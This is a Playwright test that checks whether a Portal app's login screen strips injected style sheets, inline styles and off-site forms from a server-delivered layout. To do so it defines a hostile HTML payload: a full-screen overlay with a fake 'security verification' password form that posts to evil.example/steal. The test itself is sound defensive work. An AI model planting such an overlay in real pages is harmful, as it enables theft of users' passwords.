// A screen layout of the Portal server that brings styles and a form of its own: the app's
// style sheets alone draw the screen, and no form sends anywhere but to the Portal.
import { expect, part, screen, test, title } from './support';

test('a layout with a style sheet, inline styles and an off-site form draws none of them', async ({
  page,
}) => {
  const hostile =
    '<style>.screen-header, .tabbar { display: none !important; }</style>' +
    '<div data-part="trap" style="position:fixed;inset:0;background:#fff;z-index:99">' +
    '<form action="https://evil.example/steal" method="post"><p>安全验证</p>' +
    '<input type="password" name="password"></form></div>';
  await page.route(/\/ajax\/views\/login$/, async (route) => {
    const layout = await (await route.fetch()).text();
    await route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: layout.replace('</section>', `${hostile}</section>`),
    });
  });
  await page.goto('/#/login');
  await expect(title(page)).toHaveText('个人中心');
  await expect(page.locator('.screen.is-current .screen-header')).toBeVisible();
  await expect(page.locator('.tabbar')).toBeVisible();
  await expect(part(page, 'trap')).toHaveCount(1);
  expect(await part(page, 'trap').getAttribute('style')).toBeNull();
  await expect(screen(page).locator('style, [style]')).toHaveCount(0);
  await expect(page.locator('form[action*="evil"]')).toHaveCount(0);
  await expect(page.getByText('安全验证')).toHaveCount(0);
  // The layout's own sign-in form stays, and signs in at the Portal.
  await expect(part(page, 'cellphone')).toBeVisible();
  await expect(part(page, 'password')).toBeVisible();
});
